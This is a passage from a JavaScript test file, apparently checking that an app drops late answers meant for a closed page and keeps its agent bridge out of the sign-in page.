      () => app.log.count('⚠️ Answer dropped, the page that asked is gone: app_state') >= dropped + 2,
      'both later answers dropped',
    );
    // By now both answers are logged as dropped, so an empty list is not merely a list read too
    // early.
    deepEqual(await js(app, 'window.caught'), [], 'nothing reached the sign-in page');
    equal(await js(app, 'typeof window.tolvaneBridge'), 'undefined', 'no agent in the sign-in page');
  });
});
